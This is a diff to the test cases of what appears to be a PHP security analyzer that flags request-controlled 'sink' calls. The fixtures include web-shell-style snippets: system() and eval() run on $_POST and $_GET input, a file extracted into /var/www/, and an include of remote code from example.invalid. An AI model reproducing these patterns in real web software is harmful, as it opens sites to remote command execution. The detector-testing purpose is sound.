@@ -465,8 +465,8 @@ const std::vector<Case>& Cases() {
        " $y = new ZipArchive; var_dump($y->open('/nonexistent/a.zip')); $y->extractTo('/var/www/', 'x.php');"
        " $p = new PharData($_FILES['g']['tmp_name']); $p->extractTo($_POST['e'], null, true); echo \"after\\n\";",
        {"ZipArchive->extractTo($_REQ\"$_POST[\\\"d\\\"]\");", "bool(true)",
-        "ZipArchive->extractTo(\"/var/www/\", \"x.php\");", "PharData->extractTo($_REQ\"$_POST[\\\"e\\\"]\", null, true);",
-        "after"},
+        "ZipArchive->extractTo(\"/var/www/\", \"x.php\");",
+        "PharData->extractTo($_REQ\"$_POST[\\\"e\\\"]\", null, true);", "after"},
        {},
        {"Fatal error"}},
       {"file operations on request-chosen paths are sink lines",
@@ -478,6 +478,16 @@ const std::vector<Case>& Cases() {
         "touch($_REQ\"$_GET[\\\"t\\\"]\");", "link($_REQ\"$_GET[\\\"t\\\"]\", \"x\");"},
        {},
        {}},
+      {"a switch on request input takes the case that runs a command or code, else the first",
+       "switch ($_POST['k']) { case 'a': echo \"hi\\n\"; break; case 'b': case 'bb': system($_POST['c']); break;"
+       " case 'e': eval($_POST['e']); break; default: echo \"d\\n\"; }"
+       " switch (trim($_GET['z'])) { case 'x': echo \"first\\n\"; break; case 'y': echo \"second\\n\"; }"
+       " switch (strtolower($_GET['m'])) { case 'list': echo \"list\\n\"; break; case 'run': eval($_GET['q']); }"
+       " $v = 'b'; switch ($v) { case 'a': echo \"A\\n\"; break; case 'b': echo \"B\\n\"; break; case 'c': "
+       "system('id'); }",
+       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "first", "eval($_GET[\"q\"]);", "B"},
+       {},
+       {"hi", "second", "list", "A\n", "system(\"id\")"}},
       {"code served by the script's own stream wrapper is shown and run",
        "class W { public $p = 0; public $context;"
        " function stream_open($path, $mode, $o, &$op) { return true; }"
@@ -487,8 +497,8 @@ const std::vector<Case>& Cases() {
        " function stream_set_option($o, $a, $b) { return false; } }"
        " stream_wrapper_register('var', 'W'); include 'var://payload'; echo \"after\\n\";"
        " include 'http://example.invalid/x.php';",
-       {"include(\"var://payload\");", "eval(<?php system($_POST[\"w\"]); ?>);",
-        "system($_REQ\"$_POST[\\\"w\\\"]\");", "after", "include(\"http://example.invalid/x.php\");"},
+       {"include(\"var://payload\");", "eval(<?php system($_POST[\"w\"]); ?>);", "system($_REQ\"$_POST[\\\"w\\\"]\");",
+        "after", "include(\"http://example.invalid/x.php\");"},
        {},
        {"Failed opening 'var://"}},
       {"extract of request input defines the scope's undefined variables as its elements",
